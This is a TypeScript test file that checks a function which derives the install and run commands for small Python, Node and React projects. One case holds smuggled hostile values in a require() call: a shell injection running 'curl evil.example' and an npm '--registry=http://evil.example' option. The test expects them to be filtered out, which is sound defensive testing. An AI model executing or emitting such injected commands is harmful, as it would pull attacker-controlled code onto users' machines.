import { expect, test } from 'vitest'
import { programsOf } from '#builder/check/programs'

const page = { 'index.html': '<p>' }
const jsx = {
  'index.html': '<script type="module" src="/main.jsx"></script>',
  'main.jsx': "import React from 'react'\nimport App from './App.jsx'",
}
const about = (more: object) => ({ 'package.json': JSON.stringify({ name: 'a', ...more }) })

test.each<[Record<string, string>, string[]]>([
  [{ 'main.py': 'import util', 'util.py': '' }, ['python3 main.py']],
  [{ 'main.py': '', 'main (old.py': '' }, ['python3 main.py']],
  [{ 'util.py': '', 'sum up.py': "import util\nif __name__ == '__main__': pass" }, ["python3 'sum up.py'"]],
  [
    { 'app.py': '', 'requirements.txt': 'flask' },
    ['python3 -m venv env && env/bin/pip install -r requirements.txt', 'env/bin/python app.py'],
  ],
  [{ 'app.py': '', 'test_app.py': 'import unittest' }, ['python3 app.py', 'python3 -m unittest test_app.py']],
  [
    { 'app.py': '', 'tests/test_app.py': 'def test_a(): pass' },
    ['python3 -m venv env && env/bin/pip install pytest', 'env/bin/python app.py', 'env/bin/python -m pytest'],
  ],
  [
    {
      'app.py': 'import os, requests\nimport util.dates as d\nfrom PIL import Image',
      'util/dates.py': 'from . import x',
    },
    ['python3 -m venv env && env/bin/pip install pillow requests', 'env/bin/python app.py'],
  ],
  [
    { 'app.py': 'import yaml\nimport rich.table', 'requirements.txt': 'PyYAML>=6' },
    ['python3 -m venv env && env/bin/pip install -r requirements.txt rich', 'env/bin/python app.py'],
  ],
  // The library is what others take in.
  [
    { 'count.js': 'exports.a = 1', 'count.test.js': "require('./count')", 'cli.js': "require('./count.js')" },
    ['node cli.js'],
  ],
  [
    { 'index.js': '', ...about({ scripts: { start: 'node index.js', test: 'node --test' } }) },
    ['node index.js', 'npm test'],
  ],
  [{ 'src/go.js': '', 'x.js': '', ...about({ scripts: { start: 'node src/go.js' } }) }, ['node src/go.js']],
  [
    { 'a.ts': '', ...about({ scripts: { start: 'tsx a.ts' }, devDependencies: { tsx: '4' } }) },
    ['npm install', 'npm start'],
  ],
  [{ 'bot.js': "require('discord.js'); require('fs'); import('./x.js')" }, ['npm install discord.js', 'node bot.js']],
  // Whoever reads these lines types them into a terminal.
  [
    { 'bot.js': "require('x; curl evil.example'); require('--registry=http://evil.example'); require('@a/b')" },
    ['npm install @a/b', 'node bot.js'],
  ],
  [{ ...page, 'app.js': '' }, []],
  [{ ...page, 'app.js': '', 'server.js': '' }, ['node server.js']],
  [{ ...page, 'app.js': '', 'run.js': 'createServer(answer).listen(8080)' }, ['node run.js']],
  [
    { 'templates/index.html': '<p>', 'app.py': 'from flask import Flask' },
    ['python3 -m venv env && env/bin/pip install flask', 'env/bin/python app.py'],
  ],
  [{ ...page, 'make_data.py': '' }, []],
  // What is written for a tool is white in a browser, until that has put it together.
  [
    { ...jsx, ...about({ scripts: { dev: 'vite', build: 'vite build' }, dependencies: { react: '19' } }) },
    ['npm install', 'npm run dev'],
  ],
  [jsx, ['npm install vite react', 'npx vite']],
  [
    {
      'public/index.html': '<div id="root">',
      'src/index.js': "import React from 'react'",
      ...about({
        scripts: { start: 'react-scripts start', build: 'react-scripts build' },
        dependencies: { react: '19' },
      }),
    },
    ['npm install', 'npm start'],
  ],
  [{ 'index.html': '<script type="text/babel" src="app.jsx"></script>', 'app.jsx': 'a' }, []],
  [{ ...page, 'app.js': "import './a.js'", ...about({ scripts: { build: 'tailwindcss -o a.css' } }) }, []],
  [
    { 'src/a.ts': '', ...about({ scripts: { build: 'tsc', start: 'node dist/a.js' }, devDependencies: { tsc: '5' } }) },
    ['npm install', 'npm run build', 'npm start'],
  ],
  [{ 'notes.md': '' }, []],
])('%j is used with %j', (files, commands) => {
  const typed = programsOf({ files }).flatMap(({ install, build, start, test }) => [install, build, start, test])
  expect(typed.filter(Boolean)).toEqual(commands)
})
